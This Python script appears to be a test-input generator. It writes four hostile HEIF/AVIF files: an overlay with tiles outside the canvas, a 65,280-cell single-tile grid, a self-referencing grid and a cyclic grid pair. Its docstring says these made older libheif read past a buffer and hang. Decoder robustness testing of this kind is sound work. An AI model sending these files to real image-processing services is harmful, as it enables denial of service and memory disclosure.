#!/usr/bin/env python3
"""Writes HEIF files (HEIC and AVIF) whose derived images are hostile, around one small
coded tile taken from a file an encoder wrote (heif-enc; the first hvc1 or av01 item with
the properties it is associated with):

  overlay-outside   an 8192x8192 overlay (iovl) that places two copies of the tile at
                    (8000, 8000) and at (-8, -8): partly outside the canvas on both sides
  grid-one-tile     a 255x256 grid whose 65,280 cells all reference the same tile
  grid-self         a grid item that references itself
  grid-cycle        two grid items that reference each other

  make_heif_hostile.py ENCODED.heic|ENCODED.avif OUT_DIR

Older libheif read past the tile's buffer for the overlay and did not return from the grids.
The overlay is a valid file (inputs may lie partly outside the canvas; what lies outside is
cut off): a sound decoder makes the grey canvas of it. The grids are invalid.

Layout written (all sizes big-endian):
  ftyp  major brand, minor 0, compatible brands
  meta  (full box) hdlr 'pict' | pitm | iinf of infe v2 | iref of 'dimg' | iprp: ipco, ipma
        | iloc v0 (4-byte offsets and lengths into mdat)
  mdat  the tile's coded bytes, then each derived item's descriptor
"""
import os
import struct
import sys

from heif_boxes import boxes, find


def read_tile(path):
    """(item type, coded bytes, [property boxes]) of the file's first coded image item."""
    data = open(path, 'rb').read()
    _, meta_p, meta_e = find(data, 0, len(data), 'meta')
    meta_p += 4  # full box
    _, iinf_p, iinf_e = find(data, meta_p, meta_e, 'iinf')
    version = data[iinf_p]
    at = iinf_p + 4 + (2 if version == 0 else 4)
    item_id = item_type = None
    for k, s, p, e in boxes(data, at, iinf_e):
        infe_version = data[p]
        if infe_version >= 2:
            iid = struct.unpack_from('>H' if infe_version == 2 else '>I', data, p + 4)[0]
            off = p + 4 + (2 if infe_version == 2 else 4) + 2
            itype = data[off:off + 4].decode('latin-1')
            if itype in ('hvc1', 'av01'):
                item_id, item_type = iid, itype
                break
    if item_id is None:
        raise SystemExit('no hvc1 or av01 item')
    # iloc: version 0 or 1, any field sizes.
    _, iloc_p, _ = find(data, meta_p, meta_e, 'iloc')
    iloc_version = data[iloc_p]
    sizes = struct.unpack_from('>BB', data, iloc_p + 4)
    offset_size, length_size, base_size = sizes[0] >> 4, sizes[0] & 15, sizes[1] >> 4
    index_size = sizes[1] & 15 if iloc_version >= 1 else 0
    at = iloc_p + 6
    count = struct.unpack_from('>H', data, at)[0]
    at += 2

    def field(n):
        nonlocal at
        value = int.from_bytes(data[at:at + n], 'big') if n else 0
        at += n
        return value

    coded = None
    for _ in range(count):
        iid = field(2)
        method = field(2) & 15 if iloc_version >= 1 else 0
        field(2)
        base = field(base_size)
        extents = []
        for _ in range(field(2)):
            field(index_size)
            extents.append((base + field(offset_size), field(length_size)))
        if iid == item_id:
            if method == 1:
                _, idat_p, _ = find(data, meta_p, meta_e, 'idat')
                coded = b''.join(data[idat_p + o:idat_p + o + n] for o, n in extents)
            else:
                coded = b''.join(data[o:o + n] for o, n in extents)
    # Its properties, in association order.
    _, iprp_p, iprp_e = find(data, meta_p, meta_e, 'iprp')
    _, ipco_p, ipco_e = find(data, iprp_p, iprp_e, 'ipco')
    props = [data[s:e] for _, s, _, e in boxes(data, ipco_p, ipco_e)]
    _, ipma_p, _ = find(data, iprp_p, iprp_e, 'ipma')
    ipma_version, ipma_flags = data[ipma_p], int.from_bytes(data[ipma_p + 1:ipma_p + 4], 'big')
    at = ipma_p + 4
    entries = struct.unpack_from('>I', data, at)[0]
    at += 4
    mine = []
    for _ in range(entries):
        iid = field(2 if ipma_version < 1 else 4)
        for _ in range(field(1)):
            value = field(2 if ipma_flags & 1 else 1)
            index = value & (0x7fff if ipma_flags & 1 else 0x7f)
            if iid == item_id and index > 0:
                mine.append(props[index - 1])
    return item_type, coded, mine


def box(kind, payload):
    return struct.pack('>I4s', 8 + len(payload), kind.encode('latin-1')) + payload


def full_box(kind, version, flags, payload):
    return box(kind, struct.pack('>I', (version << 24) | flags) + payload)


def ispe(width, height):
    return full_box('ispe', 0, 0, struct.pack('>II', width, height))


def heif_file(brand, tile_type, coded, tile_props, derived, primary, tiles=1):
    """derived: [(item id, 'grid'|'iovl', descriptor bytes, [referenced ids], width, height)].
    Items 1 to `tiles` are copies of the tile."""
    items = [(i, tile_type) for i in range(1, tiles + 1)] + [(d[0], d[1]) for d in derived]
    infe = b''.join(full_box('infe', 2, 0, struct.pack('>HH4s', iid, 0, t.encode()) + b'\0') for iid, t in items)
    iinf = full_box('iinf', 0, 0, struct.pack('>H', len(items)) + infe)
    refs = b''.join(box('dimg', struct.pack('>HH', d[0], len(d[3])) + b''.join(struct.pack('>H', r) for r in d[3]))
                    for d in derived)
    iref = full_box('iref', 0, 0, refs)
    props = list(tile_props) + [ispe(d[4], d[5]) for d in derived]
    ipco = box('ipco', b''.join(props))
    assoc = b''.join(struct.pack('>HB', i, len(tile_props)) + bytes(0x80 | (n + 1) for n in range(len(tile_props)))
                     for i in range(1, tiles + 1))
    for n, d in enumerate(derived):
        assoc += struct.pack('>HBB', d[0], 1, len(tile_props) + n + 1)
    ipma = full_box('ipma', 0, 0, struct.pack('>I', tiles + len(derived)) + assoc)
    iprp = box('iprp', ipco + ipma)
    hdlr = full_box('hdlr', 0, 0, struct.pack('>I4sIII', 0, b'pict', 0, 0, 0) + b'\0')
    pitm = full_box('pitm', 0, 0, struct.pack('>H', primary))
    ftyp = box('ftyp', brand.encode() + struct.pack('>I', 0) + b'mif1' + brand.encode() + b'miaf')
    payloads = [coded] * tiles + [d[2] for d in derived]

    def build(mdat_start):
        at = mdat_start + 8
        entries = b''
        for (iid, _), payload in zip(items, payloads):
            entries += struct.pack('>HHHII', iid, 0, 1, at, len(payload))
            at += len(payload)
        iloc = full_box('iloc', 0, 0, struct.pack('>BBH', 0x44, 0x00, len(items)) + entries)
        meta = full_box('meta', 0, 0, hdlr + pitm + iinf + iref + iprp + iloc)
        return ftyp + meta

    head = build(0)
    head = build(len(head))
    return head + box('mdat', b''.join(payloads))


def grid(rows, columns, width, height):
    return struct.pack('>BBBBHH', 0, 0, rows - 1, columns - 1, width, height)


def overlay(width, height, offsets):
    # Filled with opaque grey, so that a picture made of it shows as one.
    return struct.pack('>BB4HHH', 0, 0, 0x8080, 0x8080, 0x8080, 0xffff, width, height) + b''.join(
        struct.pack('>hh', x, y) for x, y in offsets)


def main():
    src, out = sys.argv[1:3]
    tile_type, coded, props = read_tile(src)
    brand = 'heic' if tile_type == 'hvc1' else 'avif'
    ext = 'heic' if brand == 'heic' else 'avif'
    size = 16
    # name: (derived items, primary item, tile copies)
    files = {
        'overlay-outside': ([(3, 'iovl', overlay(8192, 8192, [(8000, 8000), (-8, -8)]), [1, 2], 8192, 8192)], 3, 2),
        'grid-one-tile': ([(2, 'grid', grid(255, 256, 256 * size, 255 * size), [1] * (255 * 256),
                            256 * size, 255 * size)], 2, 1),
        'grid-self': ([(2, 'grid', grid(1, 1, size, size), [2], size, size)], 2, 1),
        'grid-cycle': ([(2, 'grid', grid(1, 1, size, size), [3], size, size),
                        (3, 'grid', grid(1, 1, size, size), [2], size, size)], 2, 1),
    }
    os.makedirs(out, exist_ok=True)
    for name, (derived, primary, tiles) in files.items():
        with open(os.path.join(out, f'{name}.{ext}'), 'wb') as f:
            f.write(heif_file(brand, tile_type, coded, props, derived, primary, tiles))


if __name__ == '__main__':
    main()
